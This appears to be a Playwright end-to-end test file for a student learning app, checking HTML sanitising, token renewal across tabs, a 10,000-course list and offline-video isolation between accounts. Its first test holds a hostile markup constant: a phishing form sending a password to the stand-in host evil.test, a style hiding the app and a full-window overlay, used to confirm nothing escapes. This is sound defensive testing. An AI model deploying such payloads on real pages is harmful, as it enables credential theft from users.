import { expect, test, type Page } from '@playwright/test';
import { CONTAINER, buildEpub, packageDoc, xhtml } from '../fixtures/epub';
import { secondStudent } from '../fixtures/accounts';
import { signIn } from './signIn';

// What a hostile lesson, book or help page sends: a phishing form, a style that hides the app,
// an overlay over the whole window and a button that submits elsewhere.
const HOSTILE =
  '<p>Read on below.</p>' +
  '<form action="https://evil.test/steal" method="get"><input name="pw" value="secret"/>' +
  '<button type="submit">Sign in again</button></form>' +
  '<style>#root{display:none}</style>' +
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Overlay</div>' +
  '<button formaction="https://evil.test/x">Tap here</button>';

/** Requests that left for the hostile host, and violations of the page's policy. */
async function watch(page: Page) {
  const evil: string[] = [];
  page.context().on('request', (r) => {
    if (r.url().includes('evil.test')) evil.push(r.url());
  });
  await page.addInitScript(() => {
    const w = window as unknown as { __violations: string[] };
    w.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => {
      w.__violations.push(`${e.violatedDirective} ${e.blockedURI}`);
    });
  });
  return {
    evil,
    violations: () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations),
  };
}

/** The sink shows the text, nothing of the form, and the overlay stays inside the sink's box. */
async function expectContained(page: Page, sink: string) {
  const box = page.locator(sink).filter({ hasText: 'Read on below.' }).first();
  await expect(box).toBeVisible();
  await expect(box.locator('form, input, button, style')).toHaveCount(0);
  await expect(page.locator('#root')).toBeVisible();
  const overlay = box.getByText('Overlay', { exact: true });
  await expect(overlay).toBeVisible();
  expect(await overlay.evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
  const [outer, inner] = [await box.boundingBox(), await overlay.boundingBox()];
  expect(outer && inner).toBeTruthy();
  if (!outer || !inner) return;
  expect(inner.x).toBeGreaterThanOrEqual(outer.x - 1);
  expect(inner.y).toBeGreaterThanOrEqual(outer.y - 1);
  expect(inner.x + inner.width).toBeLessThanOrEqual(outer.x + outer.width + 1);
  const before = page.url();
  await overlay.click();
  await box.getByText('Tap here').click();
  expect(page.url()).toBe(before);
}

test('hostile lesson, book and help markup submits nothing and stays in its box', async ({ page }) => {
  test.setTimeout(60_000);
  const seen = await watch(page);
  await signIn(page);

  await test.step('lesson text', async () => {
    await page.route(/\/api\/v1\/student\/lessons\/7001(\?|$)/, async (route) => {
      const reply = (await (await route.fetch()).json()) as { lesson: Record<string, unknown> };
      reply.lesson.text_content = HOSTILE;
      await route.fulfill({ json: reply });
    });
    await page.goto('/home/course/7/lesson/7001');
    await expectContained(page, '.lesson-text');
  });

  await test.step('an EPUB chapter', async () => {
    const files: Record<string, string> = { 'META-INF/container.xml': CONTAINER };
    files['OEBPS/c0.xhtml'] = xhtml(
      HOSTILE.replace('<input name="pw" value="secret"/>', '<input name="pw" value="secret"></input>'),
    );
    files['OEBPS/content.opf'] = packageDoc(
      '<item id="c0" href="c0.xhtml" media-type="application/xhtml+xml"/>',
      '<itemref idref="c0"/>',
    );
    const book = Buffer.from(buildEpub(files));
    await page.route(/\/media\/books\/cells-and-life\.epub/, (route) =>
      route.fulfill({ body: book, contentType: 'application/epub+zip' }),
    );
    await page.goto('/library');
    await page
      .getByRole('button', { name: /Cells and life/ })
      .first()
      .click();
    await expectContained(page, 'section[data-chapter]');
  });

  await test.step('a help page, which shows server text as text', async () => {
    await page.route(/\/api\/v1\/student\/help\/topics\/\d+/, (route) =>
      route.fulfill({
        json: { id: 1, title: 'Trap', body: HOSTILE, link: '', link_label: '', assets: [], paras: [HOSTILE] },
      }),
    );
    await page.goto('/help');
    await page.getByRole('button', { name: /Find your way around/ }).click();
    await expect(page.getByRole('heading', { name: 'Trap' })).toBeVisible();
    await expect(page.getByText(/Sign in again/).first()).toBeVisible();
    await expect(page.locator('main form, main input, main style')).toHaveCount(0);
    await expect(page.locator('#root')).toBeVisible();
  });

  expect(seen.evil).toEqual([]);
  expect(await seen.violations()).toEqual([]);
});

test('two tabs with expired tokens renew once and both keep the session', async ({ context }) => {
  test.setTimeout(60_000);
  const first = await context.newPage();
  await signIn(first);
  const second = await context.newPage();
  await second.goto('/home');
  await expect(second).toHaveURL(/\/home$/);

  // From now on every token issued so far is refused, as when the access token expires.
  const stale = new Set<string>();
  let expired = false;
  let renewals = 0;
  let answered = 0;
  // A request of a page being reloaded can be dropped before its reply is handed on; that one
  // is simply not answered.
  const gone = () => undefined;
  await context.route(/\/api\/v1\//, async (route) => {
    const request = route.request();
    const bearer = request.headers()['authorization'] ?? '';
    if (request.url().includes('/auth/refresh')) renewals += 1;
    if (!expired && bearer !== '') stale.add(bearer);
    if (expired && stale.has(bearer)) {
      await route.fulfill({ status: 401, json: { detail: 'Token expired or invalid' } }).catch(gone);
      return;
    }
    const reply = await route.fetch().catch(gone);
    if (!reply) return route.abort().catch(gone);
    if (expired && bearer !== '' && reply.ok()) answered += 1;
    await route.fulfill({ response: reply }).catch(gone);
  });
  await first.reload();
  await expect(first.getByRole('button', { name: 'Log out' })).toBeVisible();
  // The pages go before the tokens expire: a page torn down in the middle of its own renewal
  // would lose the renewed tokens with it, which is not what this test is about.
  await Promise.all([first.goto('about:blank'), second.goto('about:blank')]);
  expired = true;

  await Promise.all([first.goto('/home'), second.goto('/home')]);
  for (const page of [first, second]) {
    await expect(page).toHaveURL(/\/home$/);
    await expect(page.getByRole('button', { name: 'Log out' })).toBeVisible();
  }
  await expect.poll(() => answered).toBeGreaterThan(1);
  expect(renewals).toBe(1);
});

test('a home of 10,000 courses builds only what is in view and scrolls to the last', async ({ page }) => {
  test.setTimeout(60_000);
  await signIn(page);
  await page.route(/\/api\/v1\/student\/courses(\?|$)/, async (route) => {
    const reply = (await (await route.fetch()).json()) as {
      dashboard: { courses: Array<Record<string, unknown>>; n_courses: number };
    };
    const course = reply.dashboard.courses[0] ?? {};
    reply.dashboard.courses = Array.from({ length: 10_000 }, (_, i) => ({
      ...course,
      enrolment_id: i + 1,
      course_name: `Course number ${i + 1}`,
    }));
    reply.dashboard.n_courses = 10_000;
    await route.fulfill({ json: reply });
  });
  await page.reload();
  await expect(page.getByText('Course number 1', { exact: true }).first()).toBeVisible({ timeout: 10_000 });
  expect(await page.evaluate(() => document.getElementsByTagName('*').length)).toBeLessThan(5000);

  // Rows stack without overlapping, margins included.
  await page.getByText('Course number 1', { exact: true }).first().scrollIntoViewIfNeeded();
  const first = await page.getByText('Course number 1', { exact: true }).first().boundingBox();
  const second = await page.getByText('Course number 2', { exact: true }).first().boundingBox();
  expect(first && second && second.y > first.y + first.height).toBe(true);

  await page.evaluate(() => window.scrollTo(0, document.documentElement.scrollHeight));
  await expect(page.getByText('Course number 10000', { exact: true }).last()).toBeVisible();
});

test("a second student sees none of the first student's offline videos; the first sees them again", async ({
  page,
}) => {
  test.setTimeout(90_000);
  const row = () => page.getByRole('listitem').nth(1);
  const signOut = async () => {
    await page.goto('/home');
    await page.getByRole('button', { name: 'Log out' }).click();
    const confirm = page.getByRole('dialog').getByRole('button', { name: /Log out/ });
    if (await confirm.isVisible().catch(() => false)) await confirm.click();
    await expect(page).toHaveURL(/\/(start|login)$/);
  };

  await signIn(page);
  await page.goto('/home/course/8?tab=videos');
  await row().getByRole('button', { name: 'Download' }).click();
  await expect(row().getByText(/Available offline/)).toBeVisible({ timeout: 20_000 });
  await signOut();

  await signIn(page, secondStudent);
  await page.goto('/home/course/8?tab=videos');
  await expect(row().getByRole('button', { name: 'Download' })).toBeVisible();
  await expect(row().getByText(/Available offline/)).toHaveCount(0);
  await signOut();

  await signIn(page);
  await page.goto('/home/course/8?tab=videos');
  await expect(row().getByText(/Available offline/)).toBeVisible();
});
